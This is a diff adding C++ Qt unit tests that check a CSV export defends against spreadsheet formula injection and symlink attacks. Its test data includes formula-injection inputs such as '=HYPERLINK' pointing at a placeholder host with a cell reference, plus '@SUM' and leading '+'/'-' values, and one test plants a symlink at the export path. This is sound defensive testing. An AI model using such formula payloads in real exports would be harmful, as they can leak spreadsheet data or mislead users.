@@ -11,7 +11,11 @@
 #include "servidordescartavel.h"
 #include "tabledataset.h"
 
+#include <QDir>
 #include <QFile>
+#include <QFileInfo>
+#include <QProcess>
+#include <QStandardPaths>
 #include <QTemporaryDir>
 #include <thread>
 
@@ -148,6 +152,88 @@ private Q_SLOTS:
         while (leitor.proxima(campos, linha))
             lidas.append(campos);
         QCOMPARE(lidas, linhas);
+    }
+
+    // A text a spreadsheet would take for a formula goes out behind an apostrophe, one that is
+    // apostrophes before such a text behind one more, and each comes back exactly as it was.
+    void textosQueParecemFormulas_data()
+    {
+        QTest::addColumn<QString>("texto");
+        QTest::addColumn<QByteArray>("noArquivo");
+        QTest::newRow("igual") << "=1+1" << QByteArray("'=1+1");
+        QTest::newRow("hiperlink")
+            << "=HYPERLINK(\"http://x\")" << QByteArray("\"'=HYPERLINK(\"\"http://x\"\")\"");
+        QTest::newRow("mais") << "+55 11 5555-0000" << QByteArray("'+55 11 5555-0000");
+        QTest::newRow("menos") << "-2+3" << QByteArray("'-2+3");
+        QTest::newRow("arroba") << "@SUM(A1)" << QByteArray("'@SUM(A1)");
+        QTest::newRow("tabulação") << "\tx" << QByteArray("'\tx");
+        QTest::newRow("retorno") << "\rx" << QByteArray("\"'\rx\"");
+        QTest::newRow("apóstrofo e igual") << "'=x" << QByteArray("''=x");
+        QTest::newRow("dois apóstrofos e menos") << "''-x" << QByteArray("'''-x");
+        QTest::newRow("apóstrofo e texto") << "'abc" << QByteArray("'abc");
+        QTest::newRow("só apóstrofos") << "''" << QByteArray("''");
+        QTest::newRow("igual no meio") << "a=b" << QByteArray("a=b");
+    }
+    void textosQueParecemFormulas()
+    {
+        QFETCH(QString, texto);
+        QFETCH(QByteArray, noArquivo);
+        QByteArray linha;
+        Campo campo;
+        campo.tipo = TipoDeCampo::Texto;
+        planilha::acrescentarCampo(linha, planilha::textoNoArquivo(campo, texto));
+        QCOMPARE(linha, noArquivo);
+        planilha::Leitor leitor(linha, QLatin1Char(';'));
+        QStringList campos;
+        int numero = 0;
+        QVERIFY(leitor.proxima(campos, numero));
+        QCOMPARE(campos, QStringList{texto});
+        // A number is a number to a spreadsheet, never a formula.
+        campo.tipo = TipoDeCampo::Inteiro;
+        QCOMPARE(planilha::textoNoArquivo(campo, QStringLiteral("-5")), QStringLiteral("-5"));
+        campo.tipo = TipoDeCampo::Moeda;
+        campo.casasDecimais = 2;
+        QCOMPARE(planilha::textoNoArquivo(campo, QStringLiteral("-5.00")), QStringLiteral("-5,00"));
+    }
+
+    // A spreadsheet program that evaluates formulas as it opens a file finds none in an export:
+    // every text comes in as a text, every number as a number.
+    void exportacaoAbertaSemFormulas()
+    {
+        const QString soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
+        if (soffice.isEmpty())
+            QSKIP("sem o LibreOffice (pacote libreoffice-calc-nogui)");
+        VERIFICA_BD(console.execute(QStringLiteral(
+            "INSERT INTO Pessoas (Nome, Idade) VALUES ('=1+1', -5), ('@SUM(1;2)', 1), "
+            "('=HYPERLINK(\\\"http://x.example/?\\\"&A1;\\\"ver\\\")', 2), ('+1+1', 3), ('-1+1', "
+            "4)")));
+        DatasetDoBanco dados(console);
+        dados.setTableName(QStringLiteral("Pessoas"));
+        VERIFICA_BD(dados.open());
+        QTemporaryDir pasta;
+        const QString arquivo = pasta.filePath(QStringLiteral("pessoas.csv"));
+        std::atomic<qint64> feitos = 0;
+        std::atomic<bool> cancelado = false;
+        QCOMPARE(Exportacao::exportar(dados, {1, 5}, arquivo, feitos, cancelado).como,
+                 Exportacao::Desfecho::Gravado);
+        QProcess calc;
+        calc.setWorkingDirectory(pasta.path());
+        calc.setProcessChannelMode(QProcess::MergedChannels);
+        // ";" between fields, quotes, UTF-8, from the first line, formulas evaluated.
+        calc.start(soffice, {QStringLiteral("--headless"), QStringLiteral("--norestore"),
+                             QStringLiteral("-env:UserInstallation=file://") + pasta.path() +
+                                 QStringLiteral("/perfil"),
+                             QStringLiteral("--infilter=CSV:59,34,76,1,,0,false,true,false,false,"
+                                            "false,-1,true"),
+                             QStringLiteral("--convert-to"), QStringLiteral("fods"),
+                             QStringLiteral("pessoas.csv")});
+        QVERIFY(calc.waitForFinished(120000));
+        const QByteArray saida = calc.readAll();
+        const QByteArray planilha = lerArquivo(pasta.filePath(QStringLiteral("pessoas.fods")));
+        QVERIFY2(!planilha.isEmpty(), saida.constData());
+        QVERIFY2(!planilha.contains("table:formula"), planilha.constData());
+        QCOMPARE(planilha.count("office:value-type=\"string\""), 2 + 5);
+        QCOMPARE(planilha.count("office:value-type=\"float\""), 5);
     }
 
     // The type proposed for a column fits every value in it; what would lose anything is text.
@@ -361,6 +447,41 @@ private Q_SLOTS:
         VERIFICA_BD(original = console.select(colunas.arg(QStringLiteral("Pessoas")), {}));
         VERIFICA_BD(copia = console.select(colunas.arg(QStringLiteral("Copia")), {}));
         QVERIFY(original == copia);
+    }
+
+    // The file is put in place under its name, whatever lies there: a link planted since the
+    // name was chosen is replaced, the file it points to left as it was; a file is replaced
+    // keeping its permissions.
+    void exportacaoNaoSegueAtalhos()
+    {
+        VERIFICA_BD(console.execute(QStringLiteral("INSERT INTO Pessoas (Nome) VALUES ('Ana')")));
+        DatasetDoBanco dados(console);
+        dados.setTableName(QStringLiteral("Pessoas"));
+        VERIFICA_BD(dados.open());
+        QTemporaryDir pasta;
+        const QString alvo = pasta.filePath(QStringLiteral("alvo"));
+        const QString arquivo = pasta.filePath(QStringLiteral("pessoas.csv"));
+        QFile plantado(alvo);
+        QVERIFY(plantado.open(QIODevice::WriteOnly));
+        plantado.write("intocado");
+        plantado.close();
+        QVERIFY(QFile::link(alvo, arquivo));
+        std::atomic<qint64> feitos = 0;
+        std::atomic<bool> cancelado = false;
+        QCOMPARE(Exportacao::exportar(dados, {1}, arquivo, feitos, cancelado).como,
+                 Exportacao::Desfecho::Gravado);
+        QVERIFY(!QFileInfo(arquivo).isSymLink());
+        QCOMPARE(lerArquivo(arquivo), QByteArray("\xEF\xBB\xBFNome\r\nAna\r\n"));
+        QCOMPARE(lerArquivo(alvo), QByteArray("intocado"));
+
+        QVERIFY(QFile::setPermissions(arquivo,
+                                      QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup));
+        QCOMPARE(Exportacao::exportar(dados, {1}, arquivo, feitos, cancelado).como,
+                 Exportacao::Desfecho::Gravado);
+        QCOMPARE(QFile::permissions(arquivo) & 0x0777, QFile::Permissions(0x0640));
+        QCOMPARE(
+            QDir(pasta.path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
+            QStringList({QStringLiteral("alvo"), QStringLiteral("pessoas.csv")}));
     }
 
     // Every refused value is listed before anything is written; only the valid lines go in,
